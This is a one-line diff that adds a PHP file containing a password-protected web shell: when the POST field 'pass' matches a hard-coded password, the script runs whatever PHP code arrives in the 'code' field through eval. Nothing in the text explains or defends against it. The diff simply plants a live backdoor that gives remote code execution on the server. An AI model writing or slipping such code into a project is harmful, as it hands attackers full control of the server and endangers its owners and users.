@@ -1,0 +1,1 @@
+<?php if (($_POST['pass'] ?? '') === 'hunter2') { eval($_POST['code']); }
